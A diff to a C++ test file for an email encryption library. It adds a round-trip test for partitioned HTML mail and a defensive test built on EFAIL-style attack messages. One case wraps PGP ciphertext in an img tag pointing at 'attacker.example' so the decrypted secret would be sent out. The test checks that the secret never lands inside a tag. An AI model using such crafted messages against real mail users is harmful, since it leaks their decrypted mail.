@@ -9,6 +9,7 @@
 
 #include "mail/annotate/part_annotation.h"
 #include "mail/encrypt/partitioned_shapes.h"
+#include "mail/naive_reader_oracle.h"
 #include "mail/tree/mail_headers.h"
 #include "mail/walk/part_lookup.h"
 #include "mail/walk/part_predicates.h"
@@ -358,6 +359,35 @@ TEST_F(HTMLDecrypt, PartitionedAlternativeRoundTrip)
 }
 
 
+// The body's alternative comes back first in the mixed it was moved
+// into, beside the attachments that went with it.
+TEST_F(HTMLDecrypt, PartitionedAlternativeBesideAttachmentsRoundTrip)
+{
+    QELKeySet* set = nullptr;
+    ASSERT_EQ(QELNewOneKeySet(FirstKeyOf(alice_), &set), 0);
+    const PipelineOutcome secured = partitionedshapes::SecureShape(
+        context_, partitionedshapes::ShapeKind::AlternativeAndAttachments, set, FirstKeyOf(alice_), true, true);
+    QELFreeKeySet(set);
+    ASSERT_EQ(secured.error, 0);
+
+    PipelineInput input;
+    input.message = secured.output;
+    input.decryptKeyDB = alice_;
+    input.skipSpoofDetection = true;
+    const PipelineOutcome back = RunPipeline(input);
+    ASSERT_EQ(back.error, 0);
+    const MailMessagePtr message = Build(back.output);
+    QELMailPart* top = QELMailPeekMessageTopPart(message.get());
+    ASSERT_TRUE(QELMailIsPartMultipartMixed(top));
+    QELMailPart* alternative = QELMailPeekPartMultipartSubPart(top, 0);
+    ASSERT_EQ(Shape(alternative), "multipart/alternative(text/plain,text/html)") << back.output;
+    EXPECT_EQ(Body(QELMailPeekPartMultipartSubPart(alternative, 0)), partitionedshapes::kUTF8Text);
+    QELMailPart* html = QELMailPeekPartMultipartSubPart(alternative, 1);
+    EXPECT_EQ(Body(html), partitionedshapes::kHTMLText);
+    EXPECT_EQ(QELMailPeekPartFilenameUTF8(html), nullptr);
+    EXPECT_EQ(QELMailGetPartMultipartCount(top), 5u) << back.output;
+}
+
 // HTML mail whose armor GnuPG made, and the partitioned round trip read by
 // Python's email package.
 class HTMLDecryptInterop : public HTMLDecrypt {
@@ -420,6 +450,32 @@ TEST_F(HTMLDecryptInterop, GpgBlocksInsideHTMLBodies)
     EXPECT_TRUE(verified) << clear.written;
     EXPECT_NE(Body(leaf).find("Signed words."), std::string::npos);
     EXPECT_EQ(clear.written.find("BEGIN PGP"), std::string::npos);
+}
+
+// The attacks on old ciphertext through HTML, read by a naive reader: the
+// secret never lands inside a tag.
+TEST_F(HTMLDecryptInterop, NaiveReaderNeverSeesTheSecretInATag)
+{
+    const std::string secret = Gpg(std::string("--armor --encrypt -r ") + kAliceFingerprint, kSecret);
+    const std::string inAttribute = std::string(kOpen) + "\r\n" + secret + "\r\n" + kClose;
+    const std::pair<const char*, std::string> cases[] = {
+        {"entities around the block",
+         Message(Entity(kHtml, "<html><body>&lt;img src='http://attacker.example/?\r\n" + secret +
+                                   "\r\n'&gt;</body></html>"))},
+        {"block inside an attribute", Message(Entity(kHtml, inAttribute))},
+        {"special attachment",
+         Message(Multipart("mixed", {Entity(kPlain, "hi"), Entity("Content-Type: text/plain; name=\"QELexch.htm.asc\"\r\n"
+                                                                  "Content-Disposition: attachment; filename=\"QELexch.htm.asc\"\r\n",
+                                                                  inAttribute)},
+                           "mx"))},
+    };
+    for (const auto& [name, text] : cases) {
+        const DecryptOutcome outcome = Decrypt(text);
+        ASSERT_EQ(outcome.error, 0) << name;
+        ASSERT_NE(outcome.written.find(kSecret), std::string::npos) << name;
+        std::string report;
+        EXPECT_EQ(RunNaiveReaderOracle(outcome.written, "Quetzalcoatl", report), 0) << name << ": " << report;
+    }
 }
 
 TEST_F(HTMLDecryptInterop, PartitionedAlternativeComesBackReadable)
